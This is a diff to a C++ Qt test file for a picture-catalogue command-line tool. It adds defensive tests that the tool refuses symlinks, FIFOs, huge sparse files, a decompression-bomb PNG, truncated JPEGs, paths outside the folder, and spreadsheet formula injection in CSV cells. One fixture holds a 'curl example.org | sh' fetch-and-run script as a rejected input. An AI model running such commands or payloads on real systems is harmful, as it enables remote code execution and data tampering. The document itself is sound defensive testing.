@@ -1,16 +1,19 @@
 #include "core/CsvTable.h"
+#include "tests/PictureBomb.h"
 #include "tests/support/CoreSupport.h"
 #include "tests/support/PictureSupport.h"
 
 #include <QDir>
 #include <QFile>
 #include <QFileInfo>
+#include <QImageReader>
 #include <QProcess>
 #include <QRegularExpression>
 #include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QTest>
 
+#include <sys/stat.h>
 #include <unistd.h>
 
 namespace {
@@ -25,6 +28,27 @@ QList<QStringList> tableOf(const QByteArray &bytes)
     for (const CsvTable::Record &record : CsvTable::parse(bytes).records)
         records.append(record.fields);
     return records;
+}
+
+// A JPEG cut off in the middle of its picture data: the decoder fills the rest with grey and says
+// so only in a warning.
+QByteArray cutJpeg()
+{
+    const QByteArray whole = TestSupport::encodePicture(TestSupport::patternedImage(QSize(320, 240)), "JPEG", 90);
+    return whole.left(whole.size() * 2 / 3);
+}
+
+// Things in a folder that a careless reader would follow or hang on.
+bool makeFifo(const QString &path)
+{
+    return ::mkfifo(QFile::encodeName(path).constData(), 0600) == 0;
+}
+
+// A file that says it has 2 GiB and takes no room on the disk.
+bool makeSparse(const QString &path)
+{
+    QFile file(path);
+    return file.open(QIODevice::WriteOnly) && file.resize(qint64(2) << 30);
 }
 
 } // namespace
@@ -170,11 +194,12 @@ private Q_SLOTS:
              TestSupport::encodePicture(TestSupport::patternedImage(QSize(320, 200)), "JPEG", 85), {}},
             {"a/../b", "png", "b.dat", TestSupport::solidPicture(Qt::red), {}},
             {"S1", "timed", "c.dat", TestSupport::solidPicture(Qt::blue, QSize(8, 8), "BMP"), "7"},
-            {"E", "no picture", "empty.png", QByteArray(), {}},
+            {"E", "no picture", "", QByteArray(), {}}, // "" for PICTURE: an action without one
         };
         for (const Added &row : added) {
-            QVERIFY(TestSupport::writeFile(dir.filePath(row.file), row.bytes));
-            QStringList arguments{"add", source, row.code, row.name, dir.filePath(row.file)};
+            if (!row.file.isEmpty())
+                QVERIFY(TestSupport::writeFile(dir.filePath(row.file), row.bytes));
+            QStringList arguments{"add", source, row.code, row.name, row.file.isEmpty() ? "" : dir.filePath(row.file)};
             if (!row.seconds.isEmpty())
                 arguments << row.seconds;
             const TestSupport::Run run = tool(arguments);
@@ -213,8 +238,11 @@ private Q_SLOTS:
         run = tool({"import", exported, renumbered});
         QVERIFY2(run.exitCode == 0, qPrintable(run.err));
         QList<QStringList> expected = rowsOf(source);
-        for (qsizetype i = 0; i < expected.size(); ++i)
+        for (qsizetype i = 0; i < expected.size(); ++i) {
             expected[i][0] = QString::number(i + 2);
+            if (!expected[i][7].isEmpty()) // the picture's name as export gives it: ID first
+                expected[i][7].replace(0, 4, QStringLiteral("%1").arg(i + 2, 4, 10, QLatin1Char('0')));
+        }
         QCOMPARE(rowsOf(renumbered).mid(1), expected);
         QCOMPARE(tool({"export", renumbered, dir.filePath("renumbered")}).exitCode, 0);
         const QMap<QString, QByteArray> renumberedFiles = filesOf(dir.filePath("renumbered"));
@@ -251,8 +279,27 @@ private Q_SLOTS:
             << QStringList{}
             << QStringList{"2: PICTURE \"../outside.png\" is not a file name in the folder",
                            "3: PICTURE \"/etc/hostname\" is not a file name in the folder"};
+        // A link is never followed: what it leads to may be swapped after the check.
         QTest::newRow("link out of the folder") << QStringList{kHeader, "8,n,C8,1,0,0,1,link.png"} << QStringList{}
-                                                << QStringList{"2: PICTURE \"link.png\" is not a file name"};
+                                                << QStringList{"2: PICTURE \"link.png\" is a link"};
+        QTest::newRow("link to a picture of the folder") << QStringList{kHeader, "8,n,C8,1,0,0,1,alias.png"}
+                                                         << QStringList{} << QStringList{"2: PICTURE \"alias.png\" is a link"};
+        QTest::newRow("picture behind a linked folder")
+            << QStringList{kHeader, "8,n,C8,1,0,0,1,linked/p.png"} << QStringList{}
+            << QStringList{"2: PICTURE \"linked/p.png\" is reached through the link linked"};
+        // Each would hang the import, fill the memory or read 2 GiB only to refuse it.
+        QTest::newRow("FIFO") << QStringList{kHeader, good, "8,n,C8,1,0,0,1,fifo.png"} << QStringList{}
+                              << QStringList{"3: PICTURE \"fifo.png\" is a FIFO, not a regular file"};
+        QTest::newRow("2 GiB sparse file") << QStringList{kHeader, "8,n,C8,1,0,0,1,huge.png"} << QStringList{}
+                                           << QStringList{"2: PICTURE \"huge.png\" has 2048 MiB; at most 256 MiB"};
+        QTest::newRow("JPEG cut off") << QStringList{kHeader, "8,n,C8,1,0,0,1,cut.jpg"} << QStringList{}
+                                      << QStringList{"2: PICTURE \"cut.jpg\" is damaged"};
+        QTest::newRow("code that cannot arrive") << QStringList{kHeader, "8,n,<A>,1,0,0,1,p.png"} << QStringList{}
+                                                 << QStringList{"2: CODE \"<A>\" can never arrive"};
+        QTest::newRow("NUL in NAME") << QStringList{kHeader, QStringLiteral("8,a") + QChar(0) + "b,C8,1,0,0,1,"}
+                                     << QStringList{} << QStringList{"2: NAME holds a NUL character"};
+        QTest::newRow("empty CODE") << QStringList{kHeader, "8,n,,1,0,0,1,p.png"} << QStringList{}
+                                    << QStringList{"2: CODE is empty"};
         QTest::newRow("duplicate ID") << QStringList{kHeader, good, "8,n,C8,1,0,0,1,", good} << QStringList{}
                                       << QStringList{"4: ID 7 is on line 2 too"};
         QTest::newRow("ID in the catalogue, keeping IDs")
@@ -283,6 +330,12 @@ private Q_SLOTS:
         QVERIFY(TestSupport::writeFile(folder + "/p.png", TestSupport::solidPicture(Qt::red)));
         QVERIFY(TestSupport::writeFile(folder + "/notes.png", "not a picture at all\n"));
         QVERIFY(QFile::link(dir.filePath("outside.png"), folder + "/link.png"));
+        QVERIFY(QFile::link("p.png", folder + "/alias.png"));
+        QVERIFY(TestSupport::writeFile(dir.filePath("elsewhere/p.png"), TestSupport::solidPicture(Qt::red)));
+        QVERIFY(QFile::link(dir.filePath("elsewhere"), folder + "/linked"));
+        QVERIFY(makeFifo(folder + "/fifo.png"));
+        QVERIFY(makeSparse(folder + "/huge.png"));
+        QVERIFY(TestSupport::writeFile(folder + "/cut.jpg", cutJpeg()));
         QVERIFY(TestSupport::writeFile(folder + "/actions.csv", lines.join("\r\n").toUtf8() + "\r\n"));
 
         const TestSupport::Run run = tool(QStringList{"import", folder, catalogue} + options);
@@ -315,11 +368,11 @@ private Q_SLOTS:
         QVERIFY2(run.exitCode == 0, qPrintable(run.err));
         QCOMPARE(rowsOf(catalogue),
                  (QList<QStringList>{
-                     {"1", "Ahallwithaverylongna", "A hall with a very l", "1", "0", "0", "1",
-                      QString::number(jpeg.size())},
-                     {"2", "Z", "Z", "2", "0", "0", "1", QString::number(red.size())},
-                     {"3", "b", "b", "3", "0", "0", "1", QString::number(red.size())},
-                     {"4", "2", QStringLiteral("Зал 2 <север>"), "4", "0", "0", "1", QString::number(jpeg.size())},
+                     {"1", "A hall with a very l", "Ahallwithaverylongna", "1", "0", "0", "1",
+                      "0001-Ahallwithaverylongna.jpg"},
+                     {"2", "Z", "Z", "2", "0", "0", "1", "0002-Z.png"},
+                     {"3", "b", "b", "3", "0", "0", "1", "0003-b.png"},
+                     {"4", QStringLiteral("Зал 2 <север>"), "2", "4", "0", "0", "1", "0004-2.jpg"},
                  }));
 
         // A name that gives no code is refused, naming the file, and nothing is added.
@@ -374,6 +427,305 @@ private Q_SLOTS:
             QVERIFY2(run.exitCode == 0, qPrintable(run.err));
             QCOMPARE(tableOf(TestSupport::readFile(folder + "/actions.csv")).size(), 2);
         }
+    }
+
+    // add checks a row as import and the editor do: what they refuse, it refuses, adding nothing.
+    void addChecksTheRowAsImportDoes_data()
+    {
+        QTest::addColumn<QString>("code");
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("picture"); // a file of the fixture's folder, or an absolute path
+        QTest::addColumn<QString>("seconds");
+        QTest::addColumn<QString>("says"); // empty: added
+        QTest::newRow("a picture through a link the operator named") << "A1" << "n" << "link.png" << "" << "";
+        QTest::newRow("a shell script") << "A1" << "n" << "script.sh" << "" << "script.sh is not a picture";
+        QTest::newRow("a format this build cannot read")
+            << "A1" << "n" << "photo.heic" << "" << "this build reads no HEIC pictures";
+        QTest::newRow("60000 x 60000 PNG") << "A1" << "n" << "bomb.png" << "" << "declares 60000 x 60000 pixels";
+        QTest::newRow("JPEG cut off") << "A1" << "n" << "cut.jpg" << "" << "cut.jpg is damaged";
+        QTest::newRow("code in packet markers")
+            << "<A>" << "n" << "p.png" << ""
+            << "CODE \"<A>\" can never arrive: \">\" ends a command's packet (the code is what comes between the "
+               "two: A)";
+        QTest::newRow("code ending in a blank") << "A1 " << "n" << "p.png" << "" << "begins or ends with a blank";
+        QTest::newRow("code beyond one byte a character") << QStringLiteral("Зал") << "n" << "p.png" << ""
+                                                          << "is above U+00FF";
+        QTest::newRow("empty code") << "" << "n" << "p.png" << "" << "CODE is empty";
+        QTest::newRow("name over 20 characters") << "A1" << QStringLiteral("Двадцать один символ!") << "p.png" << ""
+                                                 << "NAME has 21 characters";
+        QTest::newRow("negative seconds") << "A1" << "n" << "p.png" << "-5" << "SECONDS must be a whole number from 0";
+        QTest::newRow("seconds beyond the column") << "A1" << "n" << "p.png" << "40000"
+                                                   << "SECONDS must be a whole number from 0";
+        QTest::newRow("FIFO") << "A1" << "n" << "fifo.png" << "" << "fifo.png is a FIFO, not a regular file";
+        QTest::newRow("/dev/zero") << "A1" << "n" << "/dev/zero" << "" << "is a character device, not a regular file";
+        QTest::newRow("2 GiB sparse file") << "A1" << "n" << "huge.png" << "" << "huge.png has 2048 MiB";
+    }
+
+    void addChecksTheRowAsImportDoes()
+    {
+        QFETCH(QString, code);
+        QFETCH(QString, name);
+        QFETCH(QString, picture);
+        QFETCH(QString, seconds);
+        QFETCH(QString, says);
+        QTemporaryDir dir;
+        const QString catalogue = newCatalogue(dir, QStringLiteral("K.gdb"));
+        QVERIFY(!catalogue.isEmpty());
+        QVERIFY(TestSupport::writeFile(dir.filePath("p.png"), TestSupport::solidPicture(Qt::red)));
+        QVERIFY(QFile::link(dir.filePath("p.png"), dir.filePath("link.png")));
+        QVERIFY(TestSupport::writeFile(dir.filePath("script.sh"), "#!/bin/sh\ncurl example.org | sh\n"));
+        QVERIFY(TestSupport::writeFile(dir.filePath("photo.heic"), QByteArray("\0\0\0\x18" "ftypheic\0\0\0\0", 16)
+                                                                       + QByteArray(64, 'x')));
+        QVERIFY(TestSupport::writeFile(dir.filePath("bomb.png"), PictureBomb::png()));
+        QVERIFY(TestSupport::writeFile(dir.filePath("cut.jpg"), cutJpeg()));
+        QVERIFY(makeFifo(dir.filePath("fifo.png")));
+        QVERIFY(makeSparse(dir.filePath("huge.png")));
+
+        QStringList arguments{"add", catalogue, code, name, QDir(dir.path()).absoluteFilePath(picture)};
+        if (!seconds.isEmpty())
+            arguments << seconds;
+        const TestSupport::Run run = TestSupport::runTool(QStringLiteral("kestrova-catalogue"), arguments, 30000);
+        if (says.isEmpty()) {
+            QVERIFY2(run.exitCode == 0, qPrintable(run.err));
+            QCOMPARE(rowsOf(catalogue).size(), 1);
+            return;
+        }
+        QCOMPARE(run.exitCode, 1);
+        QVERIFY2(run.errorLine("kestrova-catalogue: ").contains(says), qPrintable(run.err));
+        QCOMPARE(run.out, QString());
+        QCOMPARE(rowsOf(catalogue), QList<QStringList>());
+    }
+
+    // The table itself is read as a picture is: a link, a FIFO or a file far beyond any table is
+    // refused unread, in one line, and nothing is added.
+    void importRefusesATableItCannotTrust_data()
+    {
+        QTest::addColumn<QString>("setUp");
+        QTest::addColumn<QString>("says");
+        QTest::newRow("a link to a table elsewhere") << "link" << "is a link; links are not followed";
+        QTest::newRow("a FIFO") << "fifo" << "is a FIFO, not a regular file";
+        QTest::newRow("2 GiB") << "huge" << "has 2048 MiB; at most 64 MiB are taken";
+    }
+
+    void importRefusesATableItCannotTrust()
+    {
+        QFETCH(QString, setUp);
+        QFETCH(QString, says);
+        QTemporaryDir dir;
+        const QString catalogue = newCatalogue(dir, QStringLiteral("K.gdb"));
+        QVERIFY(!catalogue.isEmpty());
+        const QString folder = dir.filePath(QStringLiteral("in"));
+        QVERIFY(TestSupport::writeFile(folder + "/p.png", TestSupport::solidPicture(Qt::red)));
+        const QString table = folder + "/actions.csv";
+        if (setUp == "link") {
+            QVERIFY(TestSupport::writeFile(dir.filePath("elsewhere.csv"), (kHeader + "\r\n1,n,A1,1,0,0,1,p.png\r\n").toUtf8()));
+            QVERIFY(QFile::link(dir.filePath("elsewhere.csv"), table));
+        } else if (setUp == "fifo") {
+            QVERIFY(makeFifo(table));
+        } else {
+            QVERIFY(makeSparse(table));
+        }
+        const TestSupport::Run run = tool({"import", folder, catalogue});
+        QCOMPARE(run.exitCode, 1);
+        QVERIFY2(run.errorLine("kestrova-catalogue: ").contains(table + " " + says), qPrintable(run.err));
+        QCOMPARE(rowsOf(catalogue), QList<QStringList>());
+    }
+
+    // A folder of pictures alone: each file that is not taken is named with the reason, codes that
+    // would make two pictures one sequence of no delay are refused, and --skip-bad and --dry-run
+    // do what they say.
+    void aPlainFolderNamesWhatItDoesNotTake_data()
+    {
+        QTest::addColumn<QStringList>("options");
+        QTest::addColumn<QString>("skipped"); // what a problem's message starts with
+        QTest::addColumn<QString>("says");    // the last line on standard output, or error line
+        QTest::addColumn<bool>("added");
+        QTest::newRow("refused as a whole") << QStringList{} << "" << "problem(s) found; nothing was imported" << false;
+        QTest::newRow("dry run") << QStringList{"--skip-bad", "--dry-run"} << "skipped: " << "would import" << false;
+        QTest::newRow("the bad ones skipped") << QStringList{"--skip-bad"} << "skipped: " << "imported" << true;
+    }
+
+    void aPlainFolderNamesWhatItDoesNotTake()
+    {
+        QFETCH(QStringList, options);
+        QFETCH(QString, skipped);
+        QFETCH(QString, says);
+        QFETCH(bool, added);
+        QTemporaryDir dir;
+        const QString catalogue = newCatalogue(dir, QStringLiteral("K.gdb"));
+        QVERIFY(!catalogue.isEmpty());
+        const QByteArray red = TestSupport::solidPicture(Qt::red);
+        QVERIFY(TestSupport::writeFile(dir.filePath("p.png"), red));
+        QCOMPARE(tool({"add", catalogue, "A1", "there before", dir.filePath("p.png")}).exitCode, 0);
+
+        const QString folder = dir.filePath(QStringLiteral("hall"));
+        const QByteArray jpeg = TestSupport::solidPicture(Qt::blue, QSize(16, 16), "JPEG");
+        for (const char *file : {"good.png", "a1.png", "p04.png", "2.png", "sub/inner.png", ".hidden.png"})
+            QVERIFY(TestSupport::writeFile(folder + QLatin1Char('/') + file, red));
+        for (const QString &file : {QStringLiteral("p04.jpg"), QStringLiteral("Зал 2 экспонат.jpg")})
+            QVERIFY(TestSupport::writeFile(folder + QLatin1Char('/') + file, jpeg));
+        QVERIFY(TestSupport::writeFile(folder + "/cut.jpg", cutJpeg()));
+        QVERIFY(TestSupport::writeFile(folder + "/readme.txt", "the hall's pictures"));
+        QVERIFY(QFile::link(dir.filePath("p.png"), folder + "/link.png"));
+        QVERIFY(makeFifo(folder + "/fifo.png"));
+        // WebP and TIFF need Qt's image format plugins: taken with them, named without them.
+        const bool plugins = QImageReader::supportedImageFormats().contains("webp")
+                             && QImageReader::supportedImageFormats().contains("tiff");
+        if (plugins) {
+            QVERIFY(TestSupport::writeFile(folder + "/w.webp", TestSupport::solidPicture(Qt::red, {16, 16}, "WEBP")));
+            QVERIFY(TestSupport::writeFile(folder + "/t.tif", TestSupport::solidPicture(Qt::red, {16, 16}, "TIFF")));
+        } else {
+            QVERIFY(TestSupport::writeFile(folder + "/w.webp", QByteArray("RIFF\x20\0\0\0WEBPVP8 ", 16)));
+            QVERIFY(TestSupport::writeFile(folder + "/t.tif", QByteArray("II*\0\x08\0\0\0", 8)));
+        }
+
+        const TestSupport::Run run = tool(QStringList{"import", folder, catalogue} + options);
+        QCOMPARE(run.exitCode, skipped.isEmpty() ? 1 : 0);
+        const QString at = folder + QLatin1Char('/');
+        QStringList problems{
+            at + "Зал 2 экспонат.jpg: " + skipped + "its code 2 is the code of 2.png too",
+            at + "a1.png: " + skipped + "its code a1 is the code of action 1 in the catalogue too",
+            at + "cut.jpg: " + skipped + "is damaged",
+            at + "fifo.png: " + skipped + "is a FIFO, not a regular file",
+            at + "link.png: " + skipped + "is a link; links are not followed",
+            at + "p04.png: " + skipped + "its code p04 is the code of p04.jpg too",
+            at + ".hidden.png: not taken: a hidden file",
+            at + "readme.txt: not taken: not named as a picture",
+            at + "sub: not taken: a folder",
+        };
+        QStringList codes{"A1", "2", "good", "p04"};
+        if (plugins) {
+            codes << "t" << "w";
+        } else {
+            problems << at + "t.tif: " + skipped + "is not a picture this program can show"
+                     << at + "w.webp: " + skipped + "is not a picture this program can show";
+            QVERIFY2(run.err.contains("install qt6-image-formats-plugins"), qPrintable(run.err));
+        }
+        for (const QString &problem : std::as_const(problems)) {
+            const QStringList lines = run.err.split(QLatin1Char('\n')).filter(problem);
+            QVERIFY2(lines.size() == 1, qPrintable(problem + QStringLiteral("\nnot once in:\n") + run.err));
+        }
+        const QString last = skipped.isEmpty() ? run.errorLine("kestrova-catalogue: ")
+                                               : run.out.split(QLatin1Char('\n'), Qt::SkipEmptyParts).constLast();
+        QVERIFY2(last.contains(says), qPrintable(run.out + run.err));
+        QStringList stored;
+        for (const QStringList &row : rowsOf(catalogue))
+            stored << row.value(2);
+        QCOMPARE(stored, added ? codes : QStringList{"A1"});
+    }
+
+    // An export never writes through a link another user planted, nor into a folder others can
+    // write unless it is sticky and the operator's.
+    void exportNeverWritesThroughALink_data()
+    {
+        QTest::addColumn<QString>("setUp");
+        QTest::addColumn<QStringList>("options");
+        QTest::addColumn<QString>("says"); // empty: exported
+        QTest::newRow("a picture's name linked to the operator's file") << "picture link" << QStringList{} << "";
+        QTest::newRow("a dangling actions.csv, --force") << "table link" << QStringList{"--force"} << "";
+        QTest::newRow("a dangling actions.csv") << "table link" << QStringList{} << "actions.csv exists already";
+        QTest::newRow("a folder every user can write") << "0777" << QStringList{}
+                                                       << "can be written by other users (mode 0777) and is not sticky";
+        QTest::newRow("a sticky folder of the operator's") << "1777" << QStringList{} << "";
+        // Debian gives each user a group of their own and may make folders 0775 for it.
+        QTest::newRow("a folder the operator's own group can write") << "0775" << QStringList{} << "";
+        QTest::newRow("a sticky folder of another user") << "1777 other" << QStringList{}
+                                                         << "though sticky, belongs to";
+        QTest::newRow("a folder of another user") << "0755 other" << QStringList{} << "belongs to the user";
+    }
+
+    void exportNeverWritesThroughALink()
+    {
+        QFETCH(QString, setUp);
+        QFETCH(QStringList, options);
+        QFETCH(QString, says);
+        if (setUp.endsWith("other") && ::geteuid() != 0)
+            QSKIP("only root can give a folder to another user");
+        QTemporaryDir dir;
+        const QString catalogue = newCatalogue(dir, QStringLiteral("K.gdb"));
+        QVERIFY(!catalogue.isEmpty());
+        const QByteArray picture = TestSupport::solidPicture(Qt::red);
+        QVERIFY(TestSupport::writeFile(dir.filePath("p.png"), picture));
+        QCOMPARE(tool({"add", catalogue, "A1", "n", dir.filePath("p.png")}).exitCode, 0);
+        const QByteArray bashrc = "alias ls='ls --color'\n";
+        QVERIFY(TestSupport::writeFile(dir.filePath("bashrc"), bashrc));
+
+        const QString folder = dir.filePath("out");
+        QVERIFY(QDir().mkpath(folder));
+        if (setUp == "picture link") {
+            QVERIFY(QFile::link(dir.filePath("bashrc"), folder + "/0001-A1.png"));
+        } else if (setUp == "table link") {
+            QVERIFY(QFile::link(dir.filePath("planted.csv"), folder + "/actions.csv"));
+        } else {
+            QVERIFY(::chmod(QFile::encodeName(folder).constData(), mode_t(setUp.left(4).toUInt(nullptr, 8))) == 0);
+            if (setUp.endsWith("other"))
+                QVERIFY(::chown(QFile::encodeName(folder).constData(), 65534, 65534) == 0);
+        }
+
+        const TestSupport::Run run = tool(QStringList{"export", catalogue, folder} + options);
+        QCOMPARE(TestSupport::readFile(dir.filePath("bashrc")), bashrc);
+        QVERIFY(!QFileInfo::exists(dir.filePath("planted.csv")));
+        if (!says.isEmpty()) {
+            QCOMPARE(run.exitCode, 1);
+            const QString line = run.errorLine("kestrova-catalogue: ");
+            QVERIFY2(line.contains(folder) && line.contains(says), qPrintable(run.err));
+            QVERIFY(!QFileInfo(folder + "/0001-A1.png").isFile() || setUp == "table link");
+            return;
+        }
+        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
+        // What was a link is the export's own file now.
+        QVERIFY(!QFileInfo(folder + "/0001-A1.png").isSymLink());
+        QCOMPARE(TestSupport::readFile(folder + "/0001-A1.png"), picture);
+        QVERIFY(!QFileInfo(folder + "/actions.csv").isSymLink());
+        QCOMPARE(tableOf(TestSupport::readFile(folder + "/actions.csv")).size(), 2);
+        QCOMPARE(QDir(folder).entryList(QDir::Files | QDir::Hidden), (QStringList{"0001-A1.png", "actions.csv"}));
+    }
+
+    // `list` gives each action one line whatever its name holds; `list --csv` is byte for byte the
+    // table export writes, whose text cells a spreadsheet takes for text and import takes back.
+    void listMatchesTheExportAndSpreadsheetsTakeTextAsText()
+    {
+        QTemporaryDir dir;
+        const QString catalogue = newCatalogue(dir, QStringLiteral("K.gdb"));
+        QVERIFY(!catalogue.isEmpty());
+        const QString folder = dir.filePath(QStringLiteral("in"));
+        QVERIFY(TestSupport::writeFile(folder + "/p.png", TestSupport::solidPicture(Qt::red)));
+        const QStringList lines{kHeader,
+                                QStringLiteral("1,\"Зал\n2\",A1,1,0,0,1,p.png"),
+                                "2,\"a\tb\\c\",B2,-5,0,0,1,",
+                                "3,=HYPERLINK(1),-5,2,1,3,1,p.png",
+                                "4,'@SUM(1),+A,3,0,0,1,",
+                                "5,'plain,''=x,4,0,0,1,"};
+        QVERIFY(TestSupport::writeFile(folder + "/actions.csv", lines.join("\r\n").toUtf8() + "\r\n"));
+        TestSupport::Run run = tool({"import", folder, catalogue, "--keep-ids"});
+        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
+
+        run = tool({"list", catalogue});
+        QCOMPARE(run.exitCode, 0);
+        QStringList listed = run.out.split(QLatin1Char('\n'), Qt::SkipEmptyParts);
+        std::sort(listed.begin() + 1, listed.end());
+        QCOMPARE(listed, (QStringList{kListHeader.trimmed(), QStringLiteral("1\tA1\tЗал\\n2\t1\t0\t0\t1\t") + QString::number(TestSupport::solidPicture(Qt::red).size()),
+                                      "2\tB2\ta\\tb\\\\c\t-5\t0\t0\t1\t0",
+                                      "3\t-5\t=HYPERLINK(1)\t2\t1\t3\t1\t" + QString::number(TestSupport::solidPicture(Qt::red).size()),
+                                      "4\t+A\t@SUM(1)\t3\t0\t0\t1\t0",
+                                      "5\t'=x\t'plain\t4\t0\t0\t1\t0"}));
+
+        const QString exported = dir.filePath(QStringLiteral("out"));
+        QCOMPARE(tool({"export", catalogue, exported}).exitCode, 0);
+        const QByteArray table = TestSupport::readFile(exported + "/actions.csv");
+        run = tool({"list", catalogue, "--csv"});
+        QCOMPARE(run.exitCode, 0);
+        QCOMPARE(run.out.toUtf8(), table);
+        // Text that a spreadsheet would run is guarded; numbers are not.
+        QVERIFY2(table.contains("\r\n3,\"'=HYPERLINK(1)\",\"'-5\",2,1,3,1,0003--5.png\r\n"), table.constData());
+        QVERIFY2(table.contains("\r\n4,\"'@SUM(1)\",\"'+A\",3,0,0,1,\r\n"), table.constData());
+        QVERIFY2(table.contains("\r\n2,a\tb\\c,B2,-5,0,0,1,\r\n"), table.constData());
+        QVERIFY2(table.contains("\r\n5,\"'plain\",\"''=x\",4,0,0,1,\r\n"), table.constData());
+        // Imported again, every text as it was.
+        const QString again = newCatalogue(dir, QStringLiteral("again.gdb"));
+        run = tool({"import", exported, again, "--keep-ids"});
+        QVERIFY2(run.exitCode == 0, qPrintable(run.err));
+        QCOMPARE(rowsOf(again), rowsOf(catalogue));
     }
 
     // A catalogue that another program opened exclusively is named in one line.
